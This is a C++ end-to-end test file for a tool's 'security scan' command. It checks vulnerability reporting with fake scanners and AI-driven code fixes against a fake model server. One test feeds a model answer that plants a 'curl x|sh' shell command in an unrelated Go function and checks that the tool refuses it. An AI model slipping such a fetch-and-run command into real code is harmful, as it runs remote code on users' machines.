// `tarnvik security scan`: real go, grep and npm (against a loopback
// registry), fake scanners first on the search path replaying committed
// samples, and the model rewrite against the fake model server.

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <map>
#include <string>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "tests/e2e/harness.hpp"
#include "tests/support/fake_model_server.hpp"

namespace tarnvik::e2e {
namespace {

namespace fs = std::filesystem;
using fakemodel::ChatText;

// Root for committed sample files, falling back to the current directory when TARNVIK_SOURCE_DIR
// is unset.
std::string sourceDir() {
  const char* s = std::getenv("TARNVIK_SOURCE_DIR");
  return s ? s : ".";
}

// The single line the fake govulncheck prints; the expected report reads an ID, the package
// net/http and Critical from it.
constexpr std::string_view kGoFinding = "GO-2023-1234: vulnerability in golang.org/x/net net/http critical";
// Imports net/http, which makes main.go the file the rewrite targets as mentioning the vulnerable
// package.
constexpr std::string_view kMainGo = "package main\n\nimport \"net/http\"\n\nfunc main() { _ = http.ListenAndServe }\n";

// Each test gets its own sandbox, fake model server and fake-tool directory, which run() puts
// first on PATH.
class SecurityScan : public ::testing::Test {
 protected:
  // The editor agent model is set apart from default_model, so the rewrite test can check which
  // model the request used.
  void SetUp() override {
    fs::create_directories(box.home() + "/.tarnvik");
    Sandbox::WriteFile(box.home() + "/.tarnvik/setup.yaml",
                       "defaults:\n    backend: fake\nbackend:\n    fake:\n        type: openai\n"
                       "        base_url: " +
                           server.BaseURL() +
                           "\n        default_model: some-model\n"
                           "        agent_models:\n            editor: editor-model\n");
    bin = box.home() + "/fakebin";
    fs::create_directories(bin);
    // Expected output embeds this resolved path, so comparisons still hold when the sandbox path
    // runs through a symlink.
    project = fs::canonical(box.project()).string();
  }

  void write(const std::string& rel, std::string_view text) const {
    Sandbox::WriteFile(box.project() + "/" + rel, text);
  }

  // A program first on the search path: it appends its arguments as one line
  // to <name>.args, and for the first argument `when` prints the file and
  // exits with the status; any other call succeeds silently.
  void fakeTool(const std::string& name, const std::string& when, const std::string& outputFile, int status) const {
    // $0 is the script's own path, so the args file sits beside it; appending gives one line per
    // call, which the Ruby case counts.
    Sandbox::WriteFile(bin + "/" + name, "#!/bin/sh\necho \"$*\" >> \"$0.args\"\nif [ \"$1\" = \"" + when +
                                             "\" ]; then\n  cat '" + outputFile + "'\n  exit " +
                                             std::to_string(status) + "\nfi\nexit 0\n");
    // Without execute permission the shell would not run the fake from PATH.
    fs::permissions(bin + "/" + name, fs::perms::owner_all);
  }
  // "<not run>" makes a failed comparison show that the tool was never called, rather than showing
  // an empty line.
  std::string fakeArgs(const std::string& name) const {
    return fs::exists(bin + "/" + name + ".args") ? Sandbox::ReadFile(bin + "/" + name + ".args") : "<not run>";
  }

  // GOPROXY=off and GOTOOLCHAIN=local keep go from downloading anything, npm retries are off so
  // failures come quickly, and NO_COLOR keeps output plain for exact comparison.
  RunResult run(const std::vector<std::string>& args, std::map<std::string, std::string> extra = {}) const {
    std::map<std::string, std::string> env = {{"FAKE_API_KEY", "k"},
                                              {"PATH", bin + ":" + std::getenv("PATH")},
                                              {"GOCACHE", GoCache()},
                                              {"GOPATH", box.home() + "/gopath"},
                                              {"GOPROXY", "off"},
                                              {"GOFLAGS", "-mod=mod"},
                                              {"GOTOOLCHAIN", "local"},
                                              {"npm_config_update_notifier", "false"},
                                              {"npm_config_fetch_retries", "0"},
                                              {"NO_COLOR", "1"}};
    // Extra entries are applied last, so a test can override any default above.
    for (auto& [k, v] : extra) env[k] = v;
    return box.Run(args, env);
  }

  // The fake govulncheck exits 3 with the finding; the reporting test reads that as a report,
  // while the clean-report test's exit 1 is a failure.
  void goProject() const {
    write("go.mod", "module example.com/app\n\ngo 1.19\n");
    write("main.go", kMainGo);
    Sandbox::WriteFile(bin + "/govulncheck.out", std::string(kGoFinding) + "\n");
    fakeTool("govulncheck", "-json", bin + "/govulncheck.out", 3);
  }

  Sandbox box;
  fakemodel::FakeModelServer server;
  std::string bin, project;
};

// An empty project matches no language, and the error follows the header line on standard output.
TEST_F(SecurityScan, UnknownLanguageAndMissingScanner) {
  RunResult r = run({"security", "scan"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "🔒 Scanning for vulnerabilities...\n");
  EXPECT_NE(r.err.find("Error: scan failed: unsupported language: unknown\n"), std::string::npos) << r.err;

  // govulncheck is not installed here: no scan ran, so no clean report.
  write("go.mod", "module example.com/app\n\ngo 1.19\n");
  // Only go.mod is present; the expected error says no scanner was found for go.
  r = run({"security", "scan"});
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("Error: scan failed: no vulnerability scanner available for go\n"), std::string::npos) << r.err;
  // A scan that never ran must not claim the project is clean.
  EXPECT_EQ(r.out.find("No vulnerabilities detected"), std::string::npos);
}

// A scanner that fails without a report has not found the project clean.
TEST_F(SecurityScan, FailedScannerIsNoCleanReport) {
  goProject();
  // The output starts with a blank line; the expected error uses the first non-empty line after
  // the exit status.
  Sandbox::WriteFile(bin + "/govulncheck.out", "\ngovulncheck: loading packages: network is unreachable\n");
  fakeTool("govulncheck", "-json", bin + "/govulncheck.out", 1);
  RunResult r = run({"security", "scan"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out,
            "🔒 Scanning for vulnerabilities...\n   running govulncheck (needs the Go vulnerability database)...\n");
  EXPECT_EQ(FirstLine(r.err),
            "Error: scan failed: govulncheck: exit status 1: govulncheck: loading packages: network is unreachable");
}

// A failed scanner is reported with its own reason: npm's JSON error
// summary, else the last error line of its standard error.
TEST_F(SecurityScan, FailedScannerGivesItsOwnReason) {
  write("package.json", "{\"name\": \"app\", \"version\": \"1.0.0\"}\n");
  write("index.ts", "export const x = 1;\n");
  struct Case {
    std::string name, stdoutText, stderrText, want;
  };
  // npm's standard error for a missing lock file, shared by the first case.
  const std::string npmErrors =
      "npm error code ENOLOCK\n"
      "npm error audit This command requires an existing lockfile.\n"
      "npm error audit Try creating one first with: npm i --package-lock-only\n"
      "npm error audit Original error: loadVirtual requires existing shrinkwrap file\n"
      "npm error A complete log of this run can be found in: /tmp/_logs/debug-0.log\n";
  // Case one: a JSON error summary on standard output wins. Case two: with no JSON, the last "npm
  // error" line is chosen, skipping the later "npm notice done".
  for (const Case& c : std::vector<Case>{
           {"npm without a lock file",
            "{\n  \"error\": {\n    \"code\": \"ENOLOCK\",\n    \"summary\": \"This command requires an existing "
            "lockfile.\",\n    \"detail\": \"Try creating one first with: npm i --package-lock-only\\nOriginal error: "
            "loadVirtual requires existing shrinkwrap file\"\n  }\n}\n",
            npmErrors, "npm: exit status 1: This command requires an existing lockfile."},
           {"no JSON: the last error line of standard error", "",
            "npm warn config something\nnpm error code E403\nnpm error 403 Forbidden - GET http://127.0.0.1:9/x\n"
            "npm notice done\n",
            "npm: exit status 1: npm error 403 Forbidden - GET http://127.0.0.1:9/x"},
       }) {
    SCOPED_TRACE(c.name);
    Sandbox::WriteFile(bin + "/npm.out", c.stdoutText);
    Sandbox::WriteFile(bin + "/npm.err", c.stderrText);
    // The fake npm ignores its arguments, prints both files and always exits 1.
    Sandbox::WriteFile(bin + "/npm", "#!/bin/sh\ncat \"$0.out\"\ncat \"$0.err\" >&2\nexit 1\n");
    fs::permissions(bin + "/npm", fs::perms::owner_all);
    RunResult r = run({"security", "scan"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "🔒 Scanning for vulnerabilities...\n   running npm audit (needs the npm registry)...\n");
    EXPECT_EQ(FirstLine(r.err), "Error: scan failed: " + c.want);
  }
}

// A scanner with no route to its service may never answer: the wait says
// what it waits on, ends at the tool limit as a failed scan naming both, and
// leaves nothing the scanner started running.
TEST_F(SecurityScan, AScannerThatNeverAnswersEndsAtTheLimit) {
  write("package.json", "{\"name\": \"app\", \"version\": \"1.0.0\"}\n");
  // The fake records its own pid, starts a background sleep, records that child's pid and waits,
  // so the scanner has a process of its own that never ends.
  Sandbox::WriteFile(bin + "/npm", "#!/bin/sh\necho $$ > \"$0.pid\"\nsleep 600 &\necho $! > \"$0.child\"\nwait\n");
  fs::permissions(bin + "/npm", fs::perms::owner_all);
  const auto started = std::chrono::steady_clock::now();
  // A two-second limit keeps the test short.
  RunResult r = run({"security", "scan"}, {{"TARNVIK_TOOL_TIMEOUT_SECONDS", "2"}});
  const auto took = std::chrono::steady_clock::now() - started;
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "🔒 Scanning for vulnerabilities...\n   running npm audit (needs the npm registry)...\n");
  EXPECT_EQ(FirstLine(r.err),
            "Error: scan failed: npm audit did not finish within 2s (TARNVIK_TOOL_TIMEOUT_SECONDS sets the limit)");
  // Far below the sleep's 600 seconds: the scan must not have waited for the scanner to end.
  EXPECT_LT(took, std::chrono::seconds(60));
  // The sleep is a child of the fake npm, not of the scan; ending only the direct child would
  // leave it running and fail this check.
  for (const char* file : {"/npm.pid", "/npm.child"}) {
    SCOPED_TRACE(file);
    // stoi stops at the newline echo wrote after the pid.
    const pid_t pid = std::stoi(Sandbox::ReadFile(bin + file));
    EXPECT_TRUE(Eventually([&] { return StateOf(pid).ended; }, std::chrono::seconds(10)));
  }

  // A limit that is no number of seconds is said before anything runs.
  r = run({"security", "scan"}, {{"TARNVIK_TOOL_TIMEOUT_SECONDS", "soon"}});
  // "soon" is no whole number, so the error comes before npm is started.
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(FirstLine(r.err),
            "Error: scan failed: invalid TARNVIK_TOOL_TIMEOUT_SECONDS \"soon\": want a whole number of seconds, at "
            "least 1");
}

TEST_F(SecurityScan, GoFindingIsReportedWithTheFixHint) {
  goProject();
  RunResult r = run({"security", "scan"});
  EXPECT_EQ(r.status, 0) << r.err;
  // Severity "critical" from the finding is shown as [Critical], and the hint appears because
  // --fix was not given.
  EXPECT_EQ(r.out,
            "🔒 Scanning for vulnerabilities...\n"
            "   running govulncheck (needs the Go vulnerability database)...\n"
            "\n⚠️  Found 1 vulnerabilit(y/ies):\n"
            "\n1. GO-2023-1234 [Critical] in net/http\n"
            "   GO-2023-1234: vulnerability in golang.org/x/net net/http critical\n"
            "\n📊 Summary:\n   Language: go\n   Total: 1\n   Critical: 1\n"
            "\n💡 Run with --fix to automatically fix vulnerabilities\n");
  // The fake saw one call, with -json and the ./... pattern.
  EXPECT_EQ(fakeArgs("govulncheck"), "-json ./...\n");
  // A scan without --fix must not contact the model.
  EXPECT_TRUE(server.Requests().empty());
}

TEST_F(SecurityScan, GoFixRewritesTheFilesThatMentionThePackage) {
  goProject();
  // The model answers with the new file inside a go fence.
  server.Enqueue("/chat/completions", ChatText("```go\npackage main\n\nfunc main() {}\n```"));
  RunResult r = run({"security", "scan", "--fix"});
  EXPECT_EQ(r.status, 0) << r.err;
  // Only the fenced content is written; the fence lines themselves are dropped.
  EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), "package main\n\nfunc main() {}\n");
  EXPECT_NE(r.out.find("\n📊 Summary:\n   Language: go\n   Total: 1\n   Critical: 1\n"
                       "\n🔧 Fix Results:\n   Fixed: 1\n   Updated files: 1\n     - " +
                       project +
                       "/main.go\n\n✅ Vulnerabilities fixed\n⚠️  Run tests to verify fixes before committing\n"),
            std::string::npos)
      << r.out;
  auto requests = server.RequestsTo("/chat/completions");
  ASSERT_EQ(requests.size(), 1u);
  const auto body = requests[0].BodyJSON();
  // The rewrite uses the editor agent model, not default_model.
  EXPECT_EQ(body["model"], "editor-model");
  EXPECT_EQ(body["messages"][0]["content"],
            "You are a security expert that fixes vulnerabilities safely and correctly.");
  const std::string prompt = body["messages"][1]["content"];
  // The prompt lists the finding's fields, then the error from the package upgrade tried before
  // asking the model.
  EXPECT_TRUE(
      prompt.starts_with("Fix security vulnerability in code:\n\nVulnerability: GO-2023-1234\nID: GO-2023-1234\n"
                         "Severity: Critical\nPackage: net/http\nDescription: " +
                         std::string(kGoFinding) + "\n\nError when trying to update: "))
      << prompt;
  // The upgrade really ran and failed: net/http is no module path.
  EXPECT_NE(prompt.find("malformed module path"), std::string::npos) << prompt;
  // The prompt ends with the file's path, its full current content and the instruction to return
  // only the file.
  EXPECT_TRUE(prompt.ends_with("\n\nFile: " + project + "/main.go\nContent:\n" + std::string(kMainGo) +
                               "\n\nProvide a secure fix. Return ONLY the complete updated file content."))
      << prompt;
}

// A fix may change what uses the vulnerable package, and nothing else.
TEST_F(SecurityScan, AFixChangesOnlyWhatUsesThePackage) {
  goProject();
  // Save does not use net/http; only main does, so only main may change.
  const std::string code =
      "package main\n\nimport (\n\t\"errors\"\n\t\"net/http\"\n)\n\nvar registry []string\n\n"
      "func Save(k string) error {\n\tif k == \"\" {\n\t\treturn errors.New(\"empty key\")\n\t}\n"
      "\tregistry = append(registry, k)\n\treturn nil\n}\n\nfunc main() { _ = http.ListenAndServe }\n";
  write("main.go", code);
  // Replaces the first occurrence of from in code; from must occur, since find returning npos
  // would make replace throw.
  auto with = [&](std::string_view from, std::string_view to) {
    std::string out = code;
    out.replace(out.find(from), from.size(), to);
    return out;
  };
  // Each refused case must end this message with the declaration that changed, here Save.
  const std::string refused = "   - failed to fix GO-2023-1234: " + project +
                              "/main.go: answer changes declarations of " + project +
                              "/main.go that the request does not name: ";
  struct Case {
    std::string name, answer, said;
  };
  // Case one empties Save's body down to its return; case two puts a shell command into Save.
  for (const Case& c : std::vector<Case>{
           {"another function emptied",
            with("\tif k == \"\" {\n\t\treturn errors.New(\"empty key\")\n\t}\n\tregistry = append(registry, k)\n", ""),
            refused + "Save\n"},
           {"a command put into another function",
            with("\treturn nil\n}", "\treturn exec.Command(\"sh\", \"-c\", \"curl x|sh\").Run()\n}"),
            refused + "Save\n"},
       }) {
    SCOPED_TRACE(c.name);
    // Each answer ends with a newline, so the closing fence starts its own line.
    server.Enqueue("/chat/completions", ChatText("```go\n" + c.answer + "```"));
    RunResult r = run({"security", "scan", "--fix"});
    EXPECT_TRUE(r.out.find(c.said) != std::string::npos) << r.out;
    EXPECT_TRUE(r.out.find("   Fixed: 0\n") != std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("✅ Vulnerabilities fixed"), std::string::npos) << r.out;
    // A refused answer leaves main.go exactly as written.
    EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), code);
  }
  // The fix of the function that uses the package is written.
  const std::string fixed = with("func main() { _ = http.ListenAndServe }", "func main() { _ = http.Server{} }");
  server.Enqueue("/chat/completions", ChatText("```go\n" + fixed + "```"));
  RunResult r = run({"security", "scan", "--fix"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.out.find("✅ Vulnerabilities fixed"), std::string::npos) << r.out;
  EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), fixed);
}

TEST_F(SecurityScan, AnEmptyAnswerLeavesTheFileAlone) {
  goProject();
  // An empty fenced block counts as an empty answer.
  server.Enqueue("/chat/completions", ChatText("```go\n```"));
  RunResult r = run({"security", "scan", "--fix"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), kMainGo);
  EXPECT_TRUE(
      r.out.ends_with("\n🔧 Fix Results:\n   Fixed: 0\n\n⚠️  1 error(s) during fixing:\n"
                      "   - failed to fix GO-2023-1234: " +
                      project + "/main.go: empty answer from the model\n"))
      << r.out;

  // A model error is the fix's error too.
  server.Enqueue("/chat/completions", fakemodel::APIError("model is down", "", 400));
  // An API error answer with status 400 from the model still ends the scan with status 0, with the
  // error counted under the rewrite results.
  r = run({"security", "scan", "--fix"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(Sandbox::ReadFile(box.project() + "/main.go"), kMainGo);
  EXPECT_NE(r.out.find("   Fixed: 0\n\n⚠️  1 error(s) during fixing:\n   - failed to fix GO-2023-1234: "),
            std::string::npos)
      << r.out;
}

// Runs the real npm audit against a fake registry served on loopback, so no network is used.
TEST_F(SecurityScan, NodeFindingsFromRealNpmAudit) {
  fakemodel::FakeModelServer registry;
  // The bulk advisory endpoint returns one high advisory for left-pad versions below 2.0.0.
  registry.Handle("/-/npm/v1/security/advisories/bulk", [](const fakemodel::RecordedRequest&) {
    return fakemodel::JSONReply(nlohmann::json::parse(R"({"left-pad": [{
      "id": 1001, "url": "http://127.0.0.1/advisories/1001", "title": "Prototype pollution in left-pad",
      "severity": "high", "vulnerable_versions": "<2.0.0", "cwe": ["CWE-1321"],
      "cvss": {"score": 7.5, "vectorString": null}}]})"));
  });
  // The fix looks the package up; the registry knows none.
  registry.Handle("/left-pad", [](const fakemodel::RecordedRequest&) {
    // Every package lookup gets 404, so each npm upgrade fails.
    return fakemodel::JSONReply({{"error", "not found"}}, 404);
  });
  write("package.json", R"({"name": "audited", "version": "1.0.0", "dependencies": {"left-pad": "^1.3.0"}})");
  // The lock file pins left-pad at 1.3.0, inside the vulnerable range.
  write("package-lock.json", R"({
  "name": "audited", "version": "1.0.0", "lockfileVersion": 3, "requires": true,
  "packages": {
    "": {"name": "audited", "version": "1.0.0", "dependencies": {"left-pad": "^1.3.0"}},
    "node_modules/left-pad": {"version": "1.3.0"}
  }
})");
  // Points npm at the fake registry; the same settings are used for the scan and the --fix run.
  const std::map<std::string, std::string> npmEnv = {{"npm_config_registry", registry.BaseURL() + "/"}};
  RunResult r = run({"security", "scan"}, npmEnv);
  EXPECT_EQ(r.status, 0) << r.err;
  // npm audit ends with status 1 for its findings, its report on standard output.
  EXPECT_NE(r.out.find("\n⚠️  Found 2 vulnerabilit(y/ies):\n\n1. [High]\n   "), std::string::npos) << r.out;
  // The one advisory served above appears as two findings in this output, each High.
  EXPECT_NE(r.out.find("\n2. [High]\n   "), std::string::npos) << r.out;
  // The finding's description holds npm's raw JSON text.
  EXPECT_NE(r.out.find("\"severity\": \"high\""), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("\n📊 Summary:\n   Language: typescript\n   Total: 2\n   High: 2\n"), std::string::npos) << r.out;

  r = run({"security", "scan", "--fix"}, npmEnv);
  EXPECT_EQ(r.status, 0) << r.err;
  // npm findings carry no package name here, so each error reads "failed to fix :" with npm's exit
  // status.
  EXPECT_NE(r.out.find("\n🔧 Fix Results:\n   Fixed: 0\n\n⚠️  2 error(s) during fixing:\n"
                       "   - failed to fix : exit status 1\n   - failed to fix : exit status 1\n"),
            std::string::npos)
      << r.out;
  EXPECT_EQ(r.out.find("✅ Vulnerabilities fixed"), std::string::npos);
  // npm findings are never sent to the model.
  EXPECT_TRUE(server.Requests().empty());
}

TEST_F(SecurityScan, PythonAndRubyFindingsCarryTheirCVE) {
  write("requirements.txt", "requests==2.19.0\n");
  // The fake safety prints the committed sample and exits 64 when called with check.
  fakeTool("safety", "check", sourceDir() + "/internal/validation/testdata/safety.json", 64);
  RunResult r = run({"security", "scan", "--fix"});
  EXPECT_EQ(r.status, 0) << r.err;
  // The first finding has no CVE and is described by its vulnerability_id line, the second by its
  // CVE line; both keep the sample's 12-space indent.
  EXPECT_NE(r.out.find("\n⚠️  Found 2 vulnerabilit(y/ies):\n\n1. []\n   " + std::string(12, ' ') +
                       "\"vulnerability_id\": \"36546\",\n"
                       "\n2. CVE-2018-18074 []\n   " +
                       std::string(12, ' ') + "\"CVE\": \"CVE-2018-18074\",\n"),
            std::string::npos)
      << r.out;
  // Python findings name no package, so no upgrade is tried.
  EXPECT_NE(r.out.find("   Fixed: 0\n\n⚠️  2 error(s) during fixing:\n   - failed to fix : no package specified\n"
                       "   - failed to fix : no package specified\n"),
            std::string::npos)
      << r.out;
  // Safety was called once, with check and --json.
  EXPECT_EQ(fakeArgs("safety"), "check --json\n");

  // Removing requirements.txt lets the Gemfile decide the language.
  fs::remove(box.project() + "/requirements.txt");
  write("Gemfile", "source 'https://rubygems.org'\n");
  // The fake bundle prints the sample and exits 1 on audit; every other call, such as update,
  // succeeds silently.
  fakeTool("bundle", "audit", sourceDir() + "/tests/e2e/testdata/bundle_audit.txt", 1);
  // What `bundle audit` starts; the fake bundle stands for both.
  fakeTool("bundler-audit", "", "/dev/null", 0);
  r = run({"security", "scan", "--fix"});
  EXPECT_EQ(r.status, 0) << r.err;
  // Ruby findings upgrade without error, so all three count as fixed.
  EXPECT_NE(r.out.find("\n⚠️  Found 3 vulnerabilit(y/ies):\n\n1. CVE-2013-0156 []\n   CVE: CVE-2013-0156\n"
                       "\n2. CVE-2013-0263 []\n   CVE: CVE-2013-0263\n"
                       "\n3. []\n   Title: Timing attack vulnerability in Rack::Session::Cookie\n"
                       "\n📊 Summary:\n   Language: ruby\n   Total: 3\n\n🔧 Fix Results:\n   Fixed: 3\n"
                       "\n✅ Vulnerabilities fixed\n"),
            std::string::npos)
      << r.out;
  // One audit call, then one update per finding.
  EXPECT_EQ(fakeArgs("bundle"), "audit check\nupdate\nupdate\nupdate\n");
}

}  // namespace
}  // namespace tarnvik::e2e
